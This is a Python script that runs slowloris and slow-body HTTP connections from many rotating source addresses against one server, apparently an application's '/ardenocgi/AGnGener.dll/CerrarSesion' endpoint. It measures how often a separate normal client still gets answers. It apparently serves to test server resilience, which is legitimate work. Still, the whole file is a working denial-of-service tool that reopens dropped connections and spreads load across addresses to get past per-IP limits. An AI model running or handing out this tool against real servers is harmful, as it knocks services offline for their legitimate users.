#!/usr/bin/env python3
"""Slow clients from many addresses beside one normal client, against one server.

  slow_clients.py HOST PORT SECONDS SLOW_CONNECTIONS NORMAL_SOURCE SLOW_SOURCE...

The slow clients connect from the SLOW_SOURCE addresses in turn and keep SLOW_CONNECTIONS
open: a third send nothing, a third send a header a line every second (slowloris), a third
send a whole header with a Content-Length of 8192 and then a body byte a second; each one the
server closes is opened again at once. Meanwhile the normal client, from NORMAL_SOURCE, opens
a connection of its own every 20 ms and asks for one page. Prints the normal client's fetches,
how many were answered (any status), and how many failed (reset, closed or unanswered within
5 s), with the slow connections opened in all.
"""
import asyncio
import multiprocessing
import socket
import sys
import time

host, port, seconds = sys.argv[1], int(sys.argv[2]), float(sys.argv[3])
slow_count, normal_source, slow_sources = int(sys.argv[4]), sys.argv[5], sys.argv[6:]
target = "/ardenocgi/AGnGener.dll/CerrarSesion"
authority = ("[%s]" % host if ":" in host else host) + ":%d" % port
opened = 0


async def slow_client(index, until):
    global opened
    source = slow_sources[index % len(slow_sources)]
    kind = index % 3
    while time.monotonic() < until:
        try:
            reader, writer = await asyncio.open_connection(host, port, local_addr=(source, 0))
        except OSError:
            await asyncio.sleep(0.05)
            continue
        opened += 1
        try:
            if kind == 1:
                writer.write(("GET %s HTTP/1.1\r\nHost: %s\r\n" % (target, authority)).encode())
            elif kind == 2:
                writer.write(("POST %s HTTP/1.1\r\nHost: %s\r\nContent-Length: 8192\r\n\r\n" %
                              (target, authority)).encode())
            while time.monotonic() < until:
                if kind == 1:
                    writer.write(b"X-Slow: 1\r\n")
                elif kind == 2:
                    writer.write(b"b")
                await writer.drain()
                try:
                    if await asyncio.wait_for(reader.read(1024), 1.0) == b"":
                        break  # closed by the server: open again
                except asyncio.TimeoutError:
                    pass
        except OSError:
            pass
        writer.close()


def normal_client(until, out):
    """In a process of its own, as a client elsewhere would be: not slowed by the others."""
    answered = failed = 0
    request = ("GET %s HTTP/1.1\r\nHost: %s\r\nConnection: close\r\n\r\n" %
               (target, authority)).encode()
    family = socket.AF_INET6 if ":" in host else socket.AF_INET
    while time.monotonic() < until:
        started = time.monotonic()
        try:
            with socket.socket(family, socket.SOCK_STREAM) as s:
                s.settimeout(5)
                s.bind((normal_source, 0))
                s.connect((host, port))
                s.sendall(request)
                if s.makefile("rb").readline().startswith(b"HTTP/1.1 "):
                    answered += 1
                else:
                    failed += 1
        except OSError:
            failed += 1
        time.sleep(max(0, 0.02 - (time.monotonic() - started)))
    out.put((answered, failed))


async def main():
    until = time.monotonic() + seconds
    results = multiprocessing.Queue()
    normal = multiprocessing.Process(target=normal_client, args=(until, results))
    slow = [asyncio.create_task(slow_client(i, until)) for i in range(slow_count)]
    await asyncio.sleep(min(2, seconds / 4))  # the slow connections open first
    normal.start()
    await asyncio.gather(*slow, return_exceptions=True)
    answered, failed = results.get()
    normal.join()
    print("normal_fetches=%d answered=%d failed=%d slow_opened=%d" %
          (answered + failed, answered, failed, opened))


if __name__ == "__main__":
    asyncio.run(main())
